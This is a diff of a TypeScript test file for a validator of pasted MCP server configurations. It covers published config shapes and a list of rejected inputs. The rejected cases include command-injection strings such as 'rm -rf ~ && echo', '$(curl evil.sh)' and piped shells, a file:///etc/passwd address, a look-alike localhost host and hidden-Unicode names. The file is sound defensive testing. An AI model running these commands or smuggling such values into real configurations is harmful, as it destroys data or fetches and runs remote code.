@@ -10,6 +10,9 @@ import {
   mcpStatusChip,
   mcpSummary,
   readPastedServers,
+  isProgram,
+  remoteAddressProblem,
+  serverLaunch,
   toolLists,
 } from './mcpModel';
 import type { McpServer } from './model';
@@ -105,44 +108,334 @@ describe('matchMcpPresets', () => {
   });
 });
 
+// The configuration blocks that the READMEs of two published MCP servers
+// give their users, as they stand there.
+const everythingPkg = '@modelcontextprotocol/server-everything';
+const filesystemPkg = '@modelcontextprotocol/server-filesystem';
+const publishedShapes: [string, unknown, { name: string; command: string; args: string[] }][] = [
+  [
+    'everything, mcpServers with npx',
+    { mcpServers: { everything: { command: 'npx', args: ['-y', everythingPkg] } } },
+    { name: 'everything', command: 'npx', args: ['-y', everythingPkg] },
+  ],
+  [
+    'everything, mcpServers with cmd /c on Windows',
+    { mcpServers: { everything: { command: 'cmd', args: ['/c', 'npx', '-y', everythingPkg] } } },
+    { name: 'everything', command: 'cmd', args: ['/c', 'npx', '-y', everythingPkg] },
+  ],
+  [
+    'everything, VS Code servers',
+    { servers: { everything: { command: 'npx', args: ['-y', everythingPkg] } } },
+    { name: 'everything', command: 'npx', args: ['-y', everythingPkg] },
+  ],
+  [
+    'filesystem, mcpServers with docker mounts',
+    {
+      mcpServers: {
+        filesystem: {
+          command: 'docker',
+          args: [
+            'run',
+            '-i',
+            '--rm',
+            '--mount',
+            'type=bind,src=/Users/username/Desktop,dst=/projects/Desktop',
+            'mcp/filesystem',
+            '/projects',
+          ],
+        },
+      },
+    },
+    {
+      name: 'filesystem',
+      command: 'docker',
+      args: [
+        'run',
+        '-i',
+        '--rm',
+        '--mount',
+        'type=bind,src=/Users/username/Desktop,dst=/projects/Desktop',
+        'mcp/filesystem',
+        '/projects',
+      ],
+    },
+  ],
+  [
+    'filesystem, mcpServers with npx and two folders',
+    {
+      mcpServers: {
+        filesystem: {
+          command: 'npx',
+          args: ['-y', filesystemPkg, '/Users/username/Desktop', '/path/to/other/allowed/dir'],
+        },
+      },
+    },
+    {
+      name: 'filesystem',
+      command: 'npx',
+      args: ['-y', filesystemPkg, '/Users/username/Desktop', '/path/to/other/allowed/dir'],
+    },
+  ],
+  [
+    'filesystem, VS Code servers with the workspace folder',
+    {
+      servers: {
+        filesystem: { command: 'npx', args: ['-y', filesystemPkg, '${workspaceFolder}'] },
+      },
+    },
+    { name: 'filesystem', command: 'npx', args: ['-y', filesystemPkg, '${workspaceFolder}'] },
+  ],
+  [
+    'filesystem, VS Code user settings under mcp',
+    { mcp: { servers: { filesystem: { command: 'npx', args: ['-y', filesystemPkg, '/tmp'] } } } },
+    { name: 'filesystem', command: 'npx', args: ['-y', filesystemPkg, '/tmp'] },
+  ],
+  [
+    'a single server entry without a name',
+    { command: 'npx', args: ['-y', filesystemPkg, '/tmp'] },
+    { name: 'filesystem', command: 'npx', args: ['-y', filesystemPkg, '/tmp'] },
+  ],
+];
+
 describe('readPastedServers', () => {
-  const noSlash = (name: string) => (name.includes('/') ? `bad ${name}` : null);
-  it.each<[string, unknown]>([
-    [mcpJsonExample, { ok: true, names: ['filesystem'] }],
-    [
-      JSON.stringify({ mcpServers: { a: { url: 'https://a.io' }, b: { command: 'x' } } }),
-      { ok: true, names: ['a', 'b'] },
-    ],
-    [JSON.stringify({ command: 'npx', args: [] }), { ok: false, error: 'shape' }],
-    [JSON.stringify({ url: 'https://a.io' }), { ok: false, error: 'shape' }],
-    [JSON.stringify({}), { ok: false, error: 'shape' }],
-    [JSON.stringify([1]), { ok: false, error: 'shape' }],
-    [JSON.stringify({ mcpServers: 'x' }), { ok: false, error: 'shape' }],
-    [JSON.stringify({ a: 'npx -y thing' }), { ok: false, error: 'shape' }],
-    [JSON.stringify({ 'a/b': { command: 'x' } }), { ok: false, error: 'name' }],
-    ['{ nope', { ok: false, error: 'invalid_json' }],
-    [JSON.stringify({ a: { command: '' } }), { ok: false, error: 'shape' }],
-    [
-      JSON.stringify({ a: { command: 'npx', args: '-y x; rm -rf ~' } }),
-      { ok: false, error: 'shape' },
-    ],
-    [JSON.stringify({ a: { command: 'npx', args: ['-y', 3] } }), { ok: false, error: 'shape' }],
-    [JSON.stringify({ a: { url: 'file:///etc/passwd' } }), { ok: false, error: 'url' }],
-  ])('%s', (text, expected) => {
-    const read = readPastedServers(text, noSlash);
-    if (read.ok) expect({ ok: true, names: read.entries.map(([name]) => name) }).toEqual(expected);
-    else expect({ ok: false, error: read.error }).toEqual(expected);
+  it.each(publishedShapes)('reads %s, stored switched off', (_, block, expected) => {
+    const read = readPastedServers(JSON.stringify(block, null, 2));
+    expect(read.ok).toBe(true);
+    if (!read.ok) return;
+    expect(read.servers).toHaveLength(1);
+    const [server] = read.servers;
+    expect(server.name).toBe(expected.name);
+    expect(server.runsCommand).toBe(true);
+    expect(server.config).toEqual({
+      command: expected.command,
+      args: expected.args,
+      enabled: false,
+    });
   });
 
-  it('starts with the example of a local command server', () => {
-    expect(JSON.parse(mcpJsonExample)).toEqual({
-      filesystem: {
-        command: 'npx',
-        args: ['-y', '@modelcontextprotocol/server-filesystem', '/path/to/dir'],
-        enabled: true,
+  it('reads remote entries with type and headers, and a VS Code block with inputs', () => {
+    const block = {
+      inputs: [{ id: 'token', type: 'promptString' }],
+      servers: {
+        notes: {
+          type: 'http',
+          url: ' https://notes.example/mcp ',
+          headers: { Authorization: 'Bearer x' },
+        },
+        local: { type: 'sse', url: 'http://127.0.0.1:3000/sse' },
+        dev: { url: 'http://localhost:8080/mcp' },
       },
+    };
+    const read = readPastedServers(JSON.stringify(block));
+    expect(read).toEqual({
+      ok: true,
+      servers: [
+        {
+          name: 'notes',
+          runsCommand: false,
+          config: {
+            type: 'http',
+            url: 'https://notes.example/mcp',
+            headers: { Authorization: 'Bearer x' },
+          },
+        },
+        {
+          name: 'local',
+          runsCommand: false,
+          config: { type: 'sse', url: 'http://127.0.0.1:3000/sse' },
+        },
+        { name: 'dev', runsCommand: false, config: { url: 'http://localhost:8080/mcp' } },
+      ],
+    });
+    const single = readPastedServers(
+      JSON.stringify({ type: 'http', url: 'https://mcp.notes.io/mcp' }),
+    );
+    expect(single.ok && single.servers.map((s) => s.name)).toEqual(['notes']);
+  });
+
+  it('trims names and keeps the order of the block', () => {
+    const read = readPastedServers(
+      JSON.stringify({
+        '  pad  ': { command: 'uvx', args: ['git-server'] },
+        b: { url: 'https://b.io' },
+      }),
+    );
+    expect(read.ok && read.servers.map((s) => s.name)).toEqual(['pad', 'b']);
+  });
+
+  const long = 'n'.repeat(3000);
+  it.each<[string, string, unknown]>([
+    ['empty text', '   ', { error: 'shape' }],
+    ['broken JSON', '{ nope', { error: 'invalid_json' }],
+    ['an empty block', '{}', { error: 'shape' }],
+    ['a list', '[1]', { error: 'shape' }],
+    ['mcpServers that is not a map', JSON.stringify({ mcpServers: 'x' }), { error: 'shape' }],
+    [
+      'an entry that is a command line text',
+      JSON.stringify({ a: 'npx -y thing' }),
+      { key: 'mcp.err_entry' },
+    ],
+    [
+      'an entry with neither command nor url',
+      JSON.stringify({ mcpServers: { a: { args: ['x'] } } }),
+      { key: 'mcp.err_entry' },
+    ],
+    [
+      'an entry with both',
+      JSON.stringify({ a: { command: 'npx', url: 'https://a.io' } }),
+      { key: 'mcp.err_entry_both' },
+    ],
+    [
+      'a shell line as command',
+      JSON.stringify({ a: { command: 'rm -rf ~ && echo' } }),
+      { key: 'mcp.err_command' },
+    ],
+    [
+      'a command with options',
+      JSON.stringify({ a: { command: 'npx -y @scope/server' } }),
+      { key: 'mcp.err_command' },
+    ],
+    [
+      'a command substitution',
+      JSON.stringify({ a: { command: '$(curl evil.sh)' } }),
+      { key: 'mcp.err_command' },
+    ],
+    [
+      'a piped path',
+      JSON.stringify({ a: { command: '/bin/echo|sh' } }),
+      { key: 'mcp.err_command' },
+    ],
+    ['an empty command', JSON.stringify({ a: { command: ' ' } }), { key: 'mcp.err_command' }],
+    [
+      'args as one text',
+      JSON.stringify({ a: { command: 'npx', args: '-y x; rm -rf ~' } }),
+      { key: 'mcp.err_args' },
+    ],
+    [
+      'args with a number',
+      JSON.stringify({ a: { command: 'npx', args: ['-y', 3] } }),
+      { key: 'mcp.err_args' },
+    ],
+    [
+      'env with an object value',
+      JSON.stringify({ a: { command: 'npx', env: { K: { v: 1 } } } }),
+      { key: 'mcp.err_env' },
+    ],
+    [
+      'a file address',
+      JSON.stringify({ a: { url: 'file:///etc/passwd' } }),
+      { key: 'mcp.err_url' },
+    ],
+    [
+      'plain http to another computer',
+      JSON.stringify({ a: { url: 'http://notes.example.com/mcp' } }),
+      { key: 'mcp.err_https' },
+    ],
+    [
+      'http to a look-alike of localhost',
+      JSON.stringify({ a: { url: 'http://localhost.evil.com/mcp' } }),
+      { key: 'mcp.err_https' },
+    ],
+    [
+      'headers that are not texts',
+      JSON.stringify({ a: { url: 'https://a.io', headers: ['x'] } }),
+      { key: 'mcp.err_headers' },
+    ],
+    [
+      'a slash in a name',
+      JSON.stringify({ 'a/b': { command: 'x' } }),
+      { key: 'mcp.err_name_path' },
+    ],
+    ['a dot-dot name', JSON.stringify({ '..': { command: 'x' } }), { key: 'mcp.err_name_path' }],
+    ['a blank name', JSON.stringify({ '  ': { command: 'x' } }), { key: 'mcp.err_name' }],
+    [
+      'a 3,000-character name',
+      JSON.stringify({ [long]: { command: 'x' } }),
+      { key: 'mcp.err_name_long' },
+    ],
+    [
+      'a direction override in a name',
+      JSON.stringify({ 'notes\u202etxt.exe': { command: 'x' } }),
+      { key: 'mcp.err_name_hidden' },
+    ],
+    [
+      'a zero-width space in a name',
+      JSON.stringify({ 'no\u200btes': { command: 'x' } }),
+      { key: 'mcp.err_name_hidden' },
+    ],
+    [
+      'a name twice after trimming',
+      JSON.stringify({ a: { command: 'x' }, ' a ': { command: 'y' } }),
+      { key: 'mcp.err_name_twice' },
+    ],
+    [
+      'a name that exists',
+      JSON.stringify({ fresh: { command: 'x' }, notes: { command: 'y' } }),
+      { key: 'mcp.err_name_taken' },
+    ],
+  ])('refuses %s, all of the block', (_, text, expected) => {
+    const read = readPastedServers(text, ['notes']);
+    expect(read.ok).toBe(false);
+    if (read.ok) return;
+    if ('key' in (expected as object)) {
+      expect(read.error).toBe('entry');
+      if (read.error === 'entry') expect(read.problem.key).toBe((expected as { key: string }).key);
+    } else {
+      expect(read.error).toBe((expected as { error: string }).error);
+    }
+  });
+
+  it.each([
+    ['npx', true],
+    ['uvx', true],
+    ['/usr/local/bin/server', true],
+    ['C:\\Program Files (x86)\\nodejs\\npx.cmd', true],
+    ['./bin/my server', true],
+    ['rm -rf ~ && echo', false],
+    ['npx -y x', false],
+    ['my server', false],
+    ['/bin/sh -c', false],
+    ['`id`', false],
+    ['node;id', false],
+  ])('takes %j as one program: %s', (command, expected) => {
+    expect(isProgram(command)).toBe(expected);
+  });
+
+  it.each([
+    ['https://notes.io/mcp', null],
+    ['http://localhost:3000/mcp', null],
+    ['http://127.0.0.1:8080/sse', null],
+    ['http://[::1]:8080/mcp', null],
+    ['http://notes.example.com/mcp', 'https'],
+    ['http://10.0.0.5/mcp', 'https'],
+    ['ftp://notes.io', 'url'],
+    ['https://', 'url'],
+  ])('judges the address %s: %s', (address, expected) => {
+    expect(remoteAddressProblem(address)).toBe(expected);
+  });
+
+  it('shows an example of a local command server as a placeholder only', () => {
+    expect(JSON.parse(mcpJsonExample)).toEqual({
+      filesystem: { command: 'npx', args: ['-y', filesystemPkg, '/path/to/dir'] },
     });
     expect(mcpJsonExample.split('\n')[1]).toBe('  "filesystem": {');
+  });
+
+  it('masks environment values and header values, keeping their names', () => {
+    expect(
+      serverLaunch({
+        command: 'npx',
+        args: ['-y', 'x'],
+        env: { API_KEY: 'sk-secret' },
+        headers: { Authorization: 't' },
+      }),
+    ).toEqual({
+      command: 'npx',
+      args: ['-y', 'x'],
+      envNames: ['API_KEY'],
+      url: null,
+      headerNames: ['Authorization'],
+    });
   });
 });
 
